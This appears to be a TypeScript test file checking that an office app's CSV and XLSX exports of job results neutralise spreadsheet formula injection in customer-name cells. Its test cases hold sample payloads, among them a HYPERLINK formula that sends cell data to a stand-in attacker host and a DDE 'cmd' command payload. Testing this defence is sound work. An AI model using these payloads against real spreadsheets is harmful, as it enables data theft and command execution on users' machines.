import assert from 'node:assert/strict';
import { test } from 'node:test';
import { parse } from 'csv-parse/sync';
import ExcelJS from 'exceljs';
import { startServer, type TestServer } from './helpers.ts';
import {
  addAccount,
  importJobsThroughConsole,
  officeCall,
  officeSession,
  type OfficeSession,
} from './office_helpers.ts';

/** Records a phone result of the job at a stored (UTC) time, as the history keeps it. */
async function resultAt(server: TestServer, jobId: string, at: string): Promise<void> {
  await server.app.services.db
    .insertInto('job_events')
    .values({ job_id: jobId, at, by_staff: '7', source: 'phone', action: 'result', changes: '{}', address: null })
    .execute();
}

async function exportCsv(server: TestServer, session: OfficeSession, query: string) {
  const answer = await officeCall(server, session, 'GET', `/office/api/exports/results.csv${query}`);
  assert.equal(answer.statusCode, 200, answer.body);
  const [header = [], ...rows] = parse(answer.rawPayload, { bom: true, relax_quotes: true }) as string[][];
  const column = (label: string) => header.indexOf(label);
  return { header, rows, column };
}

async function clerk(env: Record<string, string> = {}) {
  const server = await startServer(env);
  await addAccount(server, 'o1', 'clerk', 'pw-office', 'office');
  await addAccount(server, '7', 'somsak', 'pw-field', 'field');
  return { server, session: await officeSession(server, 'clerk', 'pw-office') };
}

test('a CSV export writes every cell a spreadsheet would run as text, and leaves plain values and numbers alone', async () => {
  const { server, session } = await clerk();
  // Imported names (the import trims blanks), then values stored by other ways in with their leading blanks.
  const cases: [stored: string, written: string][] = [
    ['=HYPERLINK("http://attacker.example/?x="&A1,"ดูบิล")', `'=HYPERLINK("http://attacker.example/?x="&A1,"ดูบิล")`],
    ["=cmd|' /C calc'!A0", `'=cmd|' /C calc'!A0`],
    ['+1+2', "'+1+2"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', "'\r=1+1"],
    ['  =1+1', "'  =1+1"],
    ['\tสมชาย', "'\tสมชาย"],
    ['สมชาย ใจดี', 'สมชาย ใจดี'],
    ['a=b', 'a=b'],
    ['-12.5', '-12.5'],
    ['+66', '+66'],
    ['', ''],
  ];
  await importJobsThroughConsole(server, session, [
    ['ca', 'notice', 'cus_name', 'user_id'],
    ...cases.map((_, i) => [`0200000000${String(i).padStart(2, '0')}`, '1', `name ${i}`, '7']),
  ]);
  for (const [i, [stored]] of cases.entries()) {
    const id = `0200000000${String(i).padStart(2, '0')}-1`;
    await server.app.services.db.updateTable('jobs').set({ cus_name: stored }).where('id', '=', id).execute();
    await resultAt(server, id, new Date().toISOString());
  }
  const { rows, column } = await exportCsv(server, session, '');
  const written = new Map(rows.map((row) => [row[column('รหัสงาน')], row[column('ชื่อลูกค้า')]]));
  for (const [i, [stored, expected]] of cases.entries()) {
    assert.equal(written.get(`0200000000${String(i).padStart(2, '0')}-1`), expected, JSON.stringify(stored));
  }

  // The workbook keeps each of them a text cell: no formula reaches the sheet.
  const xlsx = await officeCall(server, session, 'GET', '/office/api/exports/results.xlsx');
  const workbook = new ExcelJS.Workbook();
  await workbook.xlsx.load(xlsx.rawPayload as unknown as ArrayBuffer);
  const sheet = workbook.worksheets[0];
  const nameColumn = (sheet?.getRow(1).values as string[]).indexOf('ชื่อลูกค้า');
  const cells = Array.from({ length: cases.length }, (_, i) => sheet?.getRow(i + 2).getCell(nameColumn));
  assert.ok(cells.every((cell) => cell?.formula === undefined));
  assert.ok(cells.some((cell) => cell?.value === "=cmd|' /C calc'!A0"));
});
